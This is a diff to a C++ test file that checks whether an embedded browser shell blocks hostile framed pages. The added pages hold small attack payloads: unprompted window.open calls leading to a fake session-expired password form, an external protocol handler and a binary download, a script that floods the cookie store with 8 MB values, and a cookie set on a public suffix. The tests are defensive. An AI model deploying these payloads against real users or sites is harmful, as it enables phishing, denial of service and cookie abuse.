@@ -31,7 +31,9 @@ const char kHomeScript[] =
     "var vantrelAutoLogin = {\"username\": \"operator\", \"password\": \"pw-7\", \"ip\": \"127.0.0.1\", "
     "\"port\": \"$PORT\"};\n"
     "</script>\n<iframe src=\"http://other.test/ad.html\"></iframe>\n<iframe src=\"/map.html\"></iframe>\n"
-    "<iframe sandbox=\"allow-scripts\" src=\"/boxed.html\"></iframe>\n<script>\n";
+    "<iframe sandbox=\"allow-scripts\" src=\"/boxed.html\"></iframe>\n"
+    "<iframe src=\"http://other.test/door.html\"></iframe>\n<iframe src=\"http://ads.example.co.uk/suffix.html\"></iframe>\n"
+    "<script>\n";
 
 // What the map and the advertisement each try once the shell answers: a
 // request, an event the bridge logs ("JS_EVT_CHANGEMAPSTATE"), and a function
@@ -68,6 +70,32 @@ const char kMapPage[] = "<html><head><title>Map</title></head><body><p>map</p><s
 const char kBoxedPage[] = "<html><head><title>Boxed</title></head><body><p>boxed</p><script>\n"
                           "var WHO = 'boxed';\n$CALLS"
                           "</script></body></html>\n";
+
+// Another way in: a srcdoc frame the advertisement adds asks, without a
+// click in it, for a tab of its own, an external program and a file to save,
+// and the advertisement floods the cookie store with lines of 8 MB and paths
+// of 2 KB.
+const char kDoorPage[] =
+    "<html><head><title>Door</title></head><body><p>door</p>\n"
+    "<iframe srcdoc=\"<script>window.open('http://other.test/fake.html'); window.open('spotify:attack');"
+    " window.open('http://other.test/tool.bin'); console.log('door: opened');</script>\"></iframe>\n"
+    "<script>\n"
+    "var big = 'x';\n"
+    "while (big.length < 8000000) big += big;\n"
+    "big = big.substring(0, 8000000);\n"
+    "for (var i = 0; i < 200; i++) document.cookie = 'flood=' + big;\n"
+    "var path = '/' + new Array(2001).join('p');\n"
+    "for (var j = 0; j < 20; j++) document.cookie = 'p' + j + '=1; Path=' + path + '; max-age=3600';\n"
+    "console.log('door: flooded');\n"
+    "</script></body></html>\n";
+
+// The session-expired form the door's tab would show, titled like the home page.
+const char kFakePage[] = "<html><head><title>Vantrel</title></head><body><p>Session expired.</p>"
+                         "<input type=\"password\"><script>console.log('fake: shown');</script></body></html>\n";
+
+// A site under a public suffix names the suffix as its cookie's domain.
+const char kSuffixPage[] = "<html><body><script>document.cookie = 'sfx=1; Domain=co.uk; max-age=3600';"
+                           "console.log('suffix: set');</script></body></html>\n";
 
 const char kEvilPage[] =
     "<html><head><title>Evil</title></head><body><script>console.log('evil: opened');</script></body></html>\n";
@@ -125,11 +153,20 @@ protected:
         ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"expired.html"), kExpiredPage));
         ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"map.html"), WithPort(kMapPage, port)));
         ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"boxed.html"), WithPort(kBoxedPage, port)));
+        ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"door.html"), kDoorPage));
+        ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"fake.html"), kFakePage));
+        ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"tool.bin"), "MZ tool"));
+        ASSERT_TRUE(testsupport::WriteFileBytes(run.priv.file(L"suffix.html"), kSuffixPage));
         const std::string map = "http://other.test/ad.html = " + Narrow(run.priv.file(L"ad.html")) + "\r\n" +
                                 "http://other.test/evil.html = " + Narrow(run.priv.file(L"evil.html")) + "\r\n" +
                                 "http://other.test/expired.html = " + Narrow(run.priv.file(L"expired.html")) + "\r\n" +
                                 "http://vantrel.home/map.html = " + Narrow(run.priv.file(L"map.html")) + "\r\n" +
-                                "http://vantrel.home/boxed.html = " + Narrow(run.priv.file(L"boxed.html")) + "\r\n";
+                                "http://vantrel.home/boxed.html = " + Narrow(run.priv.file(L"boxed.html")) + "\r\n" +
+                                "http://other.test/door.html = " + Narrow(run.priv.file(L"door.html")) + "\r\n" +
+                                "http://other.test/fake.html = " + Narrow(run.priv.file(L"fake.html")) + "\r\n" +
+                                "http://other.test/tool.bin = " + Narrow(run.priv.file(L"tool.bin")) + "\r\n" +
+                                "http://ads.example.co.uk/suffix.html = " + Narrow(run.priv.file(L"suffix.html")) +
+                                "\r\n";
         ASSERT_NO_FATAL_FAILURE(
             run.StartProgram(WithPort(kHomeScript, port), map, L"--log-severity=info", kFrameworkClass));
         // the frame has sent its messages: it runs while the home page loads
@@ -155,6 +192,25 @@ protected:
 };
 
 std::unique_ptr<ProgramRun> VantrelForeignFrame::s_run;
+
+BOOL CALLBACK CollectDialog(HWND w, LPARAM param)
+{
+    auto* found = reinterpret_cast<std::pair<DWORD, std::vector<HWND>>*>(param);
+    DWORD pid = 0;
+    GetWindowThreadProcessId(w, &pid);
+    wchar_t cls[16] = {};
+    GetClassNameW(w, cls, 16);
+    if (pid == found->first && wcscmp(cls, L"#32770") == 0) found->second.push_back(w);
+    return TRUE;
+}
+
+// The dialog boxes (a Save dialog among them) of the process.
+std::vector<HWND> DialogBoxesOf(DWORD pid)
+{
+    std::pair<DWORD, std::vector<HWND>> found(pid, {});
+    EnumWindows(CollectDialog, reinterpret_cast<LPARAM>(&found));
+    return found.second;
+}
 
 }  // namespace
 
@@ -241,4 +297,35 @@ TEST_F(VantrelForeignFrame, CopyOfTheHomePageInsideTheAdGetsNoPushes)
     EXPECT_TRUE(WaitFor([&] { return ConsoleOf(inst, home, "status: ").back() != last; }, 60000)) << Describe();
     EXPECT_TRUE(ConsoleOf(inst, copy, "state: ").empty()) << Describe();
     EXPECT_TRUE(ConsoleOf(inst, copy, "status: ").empty()) << Describe();
+}
+
+// The advertisement's srcdoc frame, with no click in it, gets no tab (no
+// session-expired form titled like the home page), starts no external program
+// and puts up no Save dialog over the program: each is refused where it is
+// asked for. Its flood of cookie lines of 8 MB is refused before it is queued
+// (the program lives on and the frame's script ends at once), its 2 KB paths
+// are not kept, and a site under a public suffix sets no cookie for the suffix.
+TEST_F(VantrelForeignFrame, FramesOwnFrameGetsNoTabProgramOrSaveDialogAndFloodsNoCookies)
+{
+    ProgramRun& run = *s_run;
+    ASSERT_TRUE(WaitFor([&] { return !PageConsole(run.inst, "door: opened").empty(); }, kLoginMs)) << Describe();
+    ASSERT_TRUE(WaitFor([&] { return !PageConsole(run.inst, "door: flooded").empty(); }, kLoginMs)) << Describe();
+    ASSERT_TRUE(WaitFor([&] { return !PageConsole(run.inst, "suffix: set").empty(); }, kLoginMs)) << Describe();
+    ASSERT_TRUE(run.sim.WaitForLog("LOGIN operator", (int)kLoginMs)) << Describe();
+    EXPECT_EQ(STILL_ACTIVE, WaitExit(run.proc, 0)) << Describe();
+    for (const char* target : {"http://other.test/fake.html", "spotify:attack", "http://other.test/tool.bin"}) {
+        EXPECT_FALSE(PageConsole(run.inst, std::string("Blocked opening ") + target).empty()) << target << Describe();
+        EXPECT_EQ(std::string::npos, LogText(run.inst).find(target)) << "a tab was opened for " << target << Describe();
+    }
+    EXPECT_TRUE(PageConsole(run.inst, "fake: ").empty()) << Describe();
+    EXPECT_EQ(std::string::npos, ReadText(run.inst.Path(L"debug.log")).find("handed to the system")) << Describe();
+    EXPECT_TRUE(DialogBoxesOf(run.proc.pid).empty()) << "a dialog over the program" << Describe();
+    // the store writes its changes a second after them
+    const std::wstring cookies = run.inst.Path(L"cache-path\\Cookies");
+    ASSERT_TRUE(WaitFor([&] { return ReadText(cookies).find("\tp19\t1\t") != std::string::npos; }, 60000))
+        << ReadText(cookies).substr(0, 2000) << Describe();
+    const std::string stored = ReadText(cookies);
+    EXPECT_EQ(std::string::npos, stored.find("pppppppppppppppppppp")) << "a 2 KB path was kept";
+    EXPECT_EQ(std::string::npos, stored.find("\tsfx\t")) << "a cookie for a public suffix was kept";
+    EXPECT_EQ(std::string::npos, stored.find("flood")) << stored.substr(0, 2000);
 }
